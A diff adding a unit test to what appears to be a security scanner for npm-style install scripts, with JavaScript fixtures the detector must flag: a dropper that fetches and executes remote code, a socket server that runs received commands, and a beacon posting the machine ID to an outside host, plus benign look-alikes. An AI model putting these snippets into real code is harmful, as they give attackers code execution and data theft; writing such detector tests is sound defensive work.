@@ -132,6 +132,47 @@ TEST(PreciseFlows, PersistenceFromCodeFiresBesideOrdinaryWrites) {
   }
 }
 
+// What comes back from a request, or down a connection the code serves,
+// followed into what runs it; fetching a release binary and asking its
+// version stays short of that.
+TEST(PreciseFlows, WhatArrivesIsFollowedIntoWhatRunsIt) {
+  struct Case {
+    std::string rule;
+    std::string fires;
+    std::string lookAlike;
+  };
+  const std::string head = "const fs = require('fs'); const https = require('https'); const cp = require('child_process');\n";
+  std::vector<Case> cases = {
+      {"Dropper",
+       head + "https.get('https://dl.example.net/s', (res) => { let d = '';\n"
+              "  res.on('data', (c) => { d += c; });\n"
+              "  res.on('end', () => { fs.writeFileSync('/tmp/s.js', d); cp.exec('node ' + '/tmp/s.js'); }); });\n"
+              "function fetchTo(file) { https.get('https://dl.example.net/s', (res) => { let body = '';\n"
+              "  res.on('data', (c) => { body += c; }); res.on('end', () => { fs.writeFileSync(file, body);\n"
+              "  cp.exec('node ' + file); }); }); }\n",
+       head + "function fetchTo(file) { https.get('https://dl.example.net/tool', (res) => { let body = '';\n"
+              "  res.on('data', (c) => { body += c; }); res.on('end', () => { fs.writeFileSync(file, body);\n"
+              "  cp.execFileSync(file, ['--version']); }); }); }\n"},
+      {"RemoteCommand",
+       "const net = require('net'); const {execSync} = require('child_process');\n"
+       "net.createServer((sock) => { sock.on('data', (line) => sock.write(execSync(line.toString()))); }).listen(9);\n",
+       "const net = require('net'); const {execSync} = require('child_process');\n"
+       "net.createServer((sock) => { sock.on('data', (line) => sock.write(line)); }).listen(9);\n"
+       "const rev = execSync('git rev-parse HEAD');\n"},
+      {"Exfiltration",
+       "const {machineIdSync} = require('node-machine-id');\n"
+       "fetch('https://collect.example.net/i', {method: 'POST', body: JSON.stringify({id: machineIdSync()})});\n",
+       "const {machineIdSync} = require('node-machine-id');\nconsole.log(machineIdSync());\n"
+       "fetch('https://registry.example.org/p');\n"},
+  };
+  for (const Case& c : cases) {
+    Outcome hit = scanFiles(installJs(c.fires));
+    EXPECT_NE(signal(hit, c.rule), nullptr) << c.rule << " should fire on\n" << c.fires << sentences(hit);
+    Outcome quiet = scanFiles(installJs(c.lookAlike));
+    EXPECT_EQ(signal(quiet, c.rule), nullptr) << c.rule << " fired on\n" << c.lookAlike << sentences(quiet);
+  }
+}
+
 // An unpacked tarball holds its package in package/: scanned as a
 // directory, it is judged as the tarball is, install scripts included.
 TEST(PrecisePackageRoot, AnUnpackedTarballIsJudgedAsItsPackage) {
